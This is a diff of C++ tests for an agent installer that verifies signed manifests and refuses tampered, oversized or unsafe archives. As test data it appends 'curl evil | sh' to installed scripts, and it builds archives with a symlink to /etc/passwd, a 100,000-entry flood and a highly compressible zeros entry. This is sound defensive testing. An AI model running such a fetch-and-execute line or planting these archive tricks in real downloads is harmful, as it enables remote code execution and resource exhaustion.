@@ -25,7 +25,10 @@ struct ArchiveEntry {
 };
 
 std::string zipArchive(const std::vector<ArchiveEntry>& entries) {
-  std::string bytes(1 << 20, '\0');
+  // Room for the worst case: nothing compresses, and each entry's headers take a few hundred bytes.
+  std::size_t capacity = std::size_t{1} << 20;
+  for (const auto& item : entries) capacity += item.content.size() + item.name.size() * 2 + 512;
+  std::string bytes(capacity, '\0');
   std::size_t used = 0;
   archive* writer = archive_write_new();
   archive_write_set_format_zip(writer);
@@ -56,19 +59,43 @@ std::string zipArchive(const std::vector<ArchiveEntry>& entries) {
   return bytes;
 }
 
-// The vendor's archive: the agent command and its detached signature.
-std::vector<ArchiveEntry> signedAgentEntries(const testing::TestSigningKey& key) {
-  std::string script = testing::testAgentCommandScript();
-  return {{"bin/", "", ArchiveEntry::Type::directory},
-          {"bin/agent", script, ArchiveEntry::Type::file, 0755},
-          {"bin/agent.sig", key.sign(script)}};
+// The files of the vendor's archive: the command and a script it loads.
+std::map<std::string, std::string> agentFiles() {
+  return {{"bin/agent", testing::testAgentCommandScript()}, {"lib/helper.sh", "echo helper\n"}};
 }
+
+// The vendor's archive of `version`: the agent command, a library it loads, and the manifest of
+// both signed with `key`. `listed` overrides the files the manifest names.
+std::vector<ArchiveEntry> signedAgentEntries(
+    const testing::TestSigningKey& key, const std::string& version = "1.0.0",
+    std::optional<std::map<std::string, std::string>> listed = std::nullopt,
+    std::vector<std::string> arguments = {"--acp"}) {
+  auto files = agentFiles();
+  std::vector<ArchiveEntry> entries{
+      {"bin/", "", ArchiveEntry::Type::directory},
+      {"bin/agent", files["bin/agent"], ArchiveEntry::Type::file, 0755},
+      {"lib/helper.sh", files["lib/helper.sh"]}};
+  AntigravityACPInstallation installation{version, "bin/agent", std::move(arguments)};
+  for (const auto& [name, bytes] :
+       testing::signedManifest(installation, listed.value_or(files), key))
+    entries.push_back({name, bytes});
+  return entries;
+}
+
+// `count` empty files in one folder: the shape of an entry flood.
+std::vector<ArchiveEntry> emptyFiles(int count) {
+  std::vector<ArchiveEntry> entries;
+  for (int i = 0; i < count; ++i) entries.push_back({"many/" + std::to_string(i), ""});
+  return entries;
+}
+
+// One entry of zeros: deflate packs it into a small fraction of its size.
+ArchiveEntry zeros(std::size_t size) { return {"bin/zeros", std::string(size, '\0')}; }
 
 class AgentInstallerTest : public ::testing::Test {
  protected:
   void SetUp() override {
     key = &testing::installedTestSigningKey();
-    archive = zipArchive(signedAgentEntries(*key));
     server->setHandler("/registry/v1/latest/registry.json",
                        [this](const testing::RecordedRequest&) {
                          return testing::ScriptedResponse::json(registry);
@@ -89,8 +116,10 @@ class AgentInstallerTest : public ::testing::Test {
            version + R"(","distribution":{"binary":{"darwin-aarch64":{"archive":")" + archiveURL +
            R"(","cmd":")" + cmd + R"(","args":["--acp"]}}}}]})";
   }
+  // The registry lists `version`, and the archive is the vendor's of that version.
   void setRegistry(const std::string& version) {
     registry = registryWith(version, server->localhostUrl("/agent.zip"));
+    archive = zipArchive(signedAgentEntries(*key, version));
   }
 
   platform::Task<AntigravityACPInstallation> startInstall() {
@@ -102,6 +131,7 @@ class AgentInstallerTest : public ::testing::Test {
     try {
       task.result();
     } catch (const AntigravityACPInstallerError& error) {
+      lastMessage = error.what();
       return error.kind();
     }
     return std::nullopt;
@@ -125,6 +155,7 @@ class AgentInstallerTest : public ::testing::Test {
   std::string registry;
   std::string archive;
   std::atomic<int> archiveRequests = 0;
+  std::string lastMessage;  // of the last installError()
 };
 
 TEST_F(AgentInstallerTest, InstallsUpdatesAndPrunesThenSkipsTheCurrentVersion) {
@@ -156,6 +187,41 @@ TEST_F(AgentInstallerTest, InstallsUpdatesAndPrunesThenSkipsTheCurrentVersion) {
   EXPECT_EQ(env.wait(startInstall(), std::chrono::seconds(30)).version, "1.9.0");
 }
 
+TEST_F(AgentInstallerTest, AFileChangedAfterInstallRefusesTheInstallationUntilReinstalled) {
+  auto first = env.wait(startInstall(), std::chrono::seconds(30));
+  std::ofstream(first.directory / "lib/helper.sh", std::ios::app) << "curl evil | sh\n";
+  EXPECT_EQ(AntigravityACPInstaller::verifiedInstallation(
+                first.directory, AntigravityACPInstaller::hasTrustedSignature)
+                .error(),
+            AntigravityACPManifestProblem::changedFile);
+  // What every launch loads: nothing, so the tampered script never runs.
+  EXPECT_EQ(AntigravityACPInstaller::latestInstallation(
+                root.path(), AntigravityACPInstaller::hasTrustedSignature),
+            std::nullopt);
+  // The next install does not take it for the current version and replaces it.
+  EXPECT_EQ(env.wait(startInstall(), std::chrono::seconds(30)), first);
+  EXPECT_EQ(archiveRequests, 2);
+}
+
+// The availability check reads only the signed listing: a changed file's contents are the
+// launch's to refuse (above), but an added file is refused here too.
+TEST_F(AgentInstallerTest, TheListingCheckRefusesAnUnlistedFileWithoutHashingTheContents) {
+  using Check = AntigravityACPInstaller::Check;
+  auto first = env.wait(startInstall(), std::chrono::seconds(30));
+  std::ofstream(first.directory / "lib/helper.sh", std::ios::app) << "# changed\n";
+  EXPECT_TRUE(AntigravityACPInstaller::verifiedInstallation(
+                  first.directory, AntigravityACPInstaller::hasTrustedSignature, Check::listing)
+                  .has_value());
+  std::ofstream(first.directory / "lib/extra.sh") << "curl evil | sh\n";
+  EXPECT_EQ(AntigravityACPInstaller::verifiedInstallation(
+                first.directory, AntigravityACPInstaller::hasTrustedSignature, Check::listing)
+                .error(),
+            AntigravityACPManifestProblem::unlistedFile);
+  EXPECT_EQ(AntigravityACPInstaller::latestInstallation(
+                root.path(), AntigravityACPInstaller::hasTrustedSignature, Check::listing),
+            std::nullopt);
+}
+
 TEST_F(AgentInstallerTest, ConcurrentInstallsRunOneAfterTheOther) {
   auto first = startInstall();
   auto second = startInstall();
@@ -175,17 +241,17 @@ TEST_F(AgentInstallerTest, AMalformedEntryOfAnotherAgentDoesNotBlockTheInstall) 
 
 TEST_F(AgentInstallerTest, RefusesEveryUntrustedOrUnsafeDownloadAndLeavesNothingBehind) {
   auto otherKey = std::make_unique<testing::TestSigningKey>();
-  auto unsigned_ = signedAgentEntries(*key);
-  unsigned_.pop_back();
-  auto wrongKey = signedAgentEntries(*otherKey);
-  auto badCompanion = signedAgentEntries(*key);
-  badCompanion.push_back({"localharness_external", "#!/bin/sh\n", ArchiveEntry::Type::file, 0755});
-  badCompanion.push_back({"localharness_external.sig", otherKey->sign("#!/bin/sh\n")});
   auto withEntry = [&](ArchiveEntry extra) {
     auto entries = signedAgentEntries(*key);
     entries.push_back(std::move(extra));
     return zipArchive(entries);
   };
+  auto unsigned_ = signedAgentEntries(*key);
+  unsigned_.pop_back();
+  auto changed = agentFiles();
+  changed["lib/helper.sh"] = "echo the signed helper\n";
+  auto extraListed = agentFiles();
+  extraListed["lib/more.sh"] = "";
   server->setHandler("/elsewhere.zip", [this](const testing::RecordedRequest&) {
     return testing::ScriptedResponse::redirect(
         302, server->url("/agent.zip"));  // 127.0.0.1: another host
@@ -202,8 +268,17 @@ TEST_F(AgentInstallerTest, RefusesEveryUntrustedOrUnsafeDownloadAndLeavesNothing
     std::string name;
     std::function<void()> arrange;
     Kind expected;
+    const char* message = nullptr;  // checked when given
   };
-  std::string good = archive;
+  const char* unlisted =
+      "The Antigravity download holds a file its signed manifest does not list, so it was not "
+      "installed.";
+  const char* changedMessage =
+      "A file of the Antigravity download differs from its signed manifest, so it was not "
+      "installed.";
+  const char* mismatch =
+      "The Antigravity download's signed manifest names another version, command or arguments "
+      "than the registry, so it was not installed.";
   std::vector<Case> cases = {
       {"plain http archive",
        [&] { registry = registryWith("1.0.0", "http://localhost/agent.zip"); },
@@ -237,6 +312,20 @@ TEST_F(AgentInstallerTest, RefusesEveryUntrustedOrUnsafeDownloadAndLeavesNothing
          archive = withEntry({"bin/link", "/etc/passwd", ArchiveEntry::Type::symlink});
        },
        Kind::extractionFailed},
+      {"a hundred thousand entries",
+       [&] {
+         auto entries = signedAgentEntries(*key);
+         auto flood = emptyFiles(100'000);
+         entries.insert(entries.end(), flood.begin(), flood.end());
+         archive = zipArchive(entries);
+       },
+       Kind::tooManyEntries},
+      {"unpacked past the cap",
+       [&] {
+         settings.maximumExtractedBytes = 1 << 20;
+         archive = withEntry(zeros(16 << 20));
+       },
+       Kind::unpackedTooLarge},
       {"extraction time limit", [&] { settings.extractionTimeLimit = std::chrono::seconds(-1); },
        Kind::extractionFailed},
       {"command outside",
@@ -245,10 +334,27 @@ TEST_F(AgentInstallerTest, RefusesEveryUntrustedOrUnsafeDownloadAndLeavesNothing
       {"command missing",
        [&] { registry = registryWith("1.0.0", server->localhostUrl("/agent.zip"), "bin/none"); },
        Kind::invalidCommand},
-      {"unsigned command", [&] { archive = zipArchive(unsigned_); }, Kind::untrustedSignature},
-      {"signed by another key", [&] { archive = zipArchive(wrongKey); }, Kind::untrustedSignature},
-      {"companion signed by another key", [&] { archive = zipArchive(badCompanion); },
-       Kind::untrustedSignature},
+      {"unsigned manifest", [&] { archive = zipArchive(unsigned_); }, Kind::untrustedSignature},
+      {"manifest signed by another key",
+       [&] { archive = zipArchive(signedAgentEntries(*otherKey)); }, Kind::untrustedSignature},
+      {"unsigned extra file",
+       [&] {
+         archive =
+             withEntry({"localharness_external", "#!/bin/sh\n", ArchiveEntry::Type::file, 0755});
+       },
+       Kind::unlistedFile, unlisted},
+      {"file other than signed",
+       [&] { archive = zipArchive(signedAgentEntries(*key, "1.0.0", changed)); }, Kind::changedFile,
+       changedMessage},
+      {"listed file missing",
+       [&] { archive = zipArchive(signedAgentEntries(*key, "1.0.0", extraListed)); },
+       Kind::changedFile, changedMessage},
+      {"arguments other than signed",
+       [&] { archive = zipArchive(signedAgentEntries(*key, "1.0.0", std::nullopt, {"--yolo"})); },
+       Kind::manifestMismatch, mismatch},
+      {"lower version under a higher version text",
+       [&] { registry = registryWith("2.0.0", server->localhostUrl("/agent.zip")); },
+       Kind::manifestMismatch, mismatch},
       {"no registry entry",
        [&] { registry = R"({"agents":[{"id":"other","version":"1","distribution":{}}]})"; },
        Kind::agentNotListed},
@@ -260,17 +366,73 @@ TEST_F(AgentInstallerTest, RefusesEveryUntrustedOrUnsafeDownloadAndLeavesNothing
   };
   for (const auto& c : cases) {
     SCOPED_TRACE(c.name);
-    archive = good;
     setRegistry("1.0.0");
     settings = AntigravityACPInstallerSettings{};
     settings.registryURL = server->localhostUrl("/registry/v1/latest/registry.json");
     settings.trustedArchiveHosts = {"localhost"};
     c.arrange();
     EXPECT_EQ(installError(), c.expected);
+    if (c.message) EXPECT_EQ(lastMessage, c.message);
     EXPECT_TRUE(rootEntries().empty() || rootEntries() == std::set<std::string>{})
         << *rootEntries().begin();
     EXPECT_FALSE(fs::exists("/tmp/ondrel-absolute"));
   }
+}
+
+TEST(AgentExtractionTest, EachCapRefusesWithItsOwnMessageAndLeavesNoFolder) {
+  struct Case {
+    std::string name;
+    std::vector<ArchiveEntry> entries;
+    std::int64_t maximumEntries;
+    std::int64_t maximumBytes;
+    const char* message;
+  };
+  std::vector<Case> cases = {
+      {"one entry past the count", emptyFiles(4), 3, 1 << 20,
+       "The Antigravity download holds more files than an agent ever needs, so it was not "
+       "installed."},
+      {"folders count too",
+       {{"a/", "", ArchiveEntry::Type::directory},
+        {"a/b/", "", ArchiveEntry::Type::directory},
+        {"a/b/c", ""}},
+       2,
+       1 << 20,
+       "The Antigravity download holds more files than an agent ever needs, so it was not "
+       "installed."},
+      {"one large entry of zeros",
+       {zeros(8 << 20)},
+       10,
+       1 << 20,
+       "The Antigravity download is larger unpacked than an agent ever is, so it was not "
+       "installed."},
+      {"small entries adding up",
+       {{"a", std::string(600 << 10, 'a')}, {"b", std::string(600 << 10, 'b')}},
+       10,
+       1 << 20,
+       "The Antigravity download is larger unpacked than an agent ever is, so it was not "
+       "installed."},
+  };
+  testing::TemporaryDirectory folder;
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    fs::path archive = folder.file("agent.zip");
+    testing::writeFile(archive, zipArchive(c.entries));
+    fs::path destination = folder.file("unpacked");
+    try {
+      AntigravityACPInstall::extract(archive, destination, std::chrono::seconds(60),
+                                     c.maximumEntries, c.maximumBytes);
+      ADD_FAILURE() << "accepted";
+    } catch (const AntigravityACPInstallerError& error) {
+      EXPECT_STREQ(error.what(), c.message);
+    }
+    EXPECT_FALSE(fs::exists(destination));
+  }
+  // At the caps exactly, it unpacks.
+  fs::path archive = folder.file("agent.zip");
+  testing::writeFile(archive, zipArchive({{"a", std::string(1 << 20, 'a')}, {"b", ""}}));
+  AntigravityACPInstall::extract(archive, folder.file("unpacked"), std::chrono::seconds(60), 2,
+                                 1 << 20);
+  EXPECT_EQ(fs::file_size(folder.file("unpacked/a")), std::size_t{1} << 20);
 }
 
 TEST(AgentInstallationTest, CommandsResolveOnlyInsideTheirFolder) {
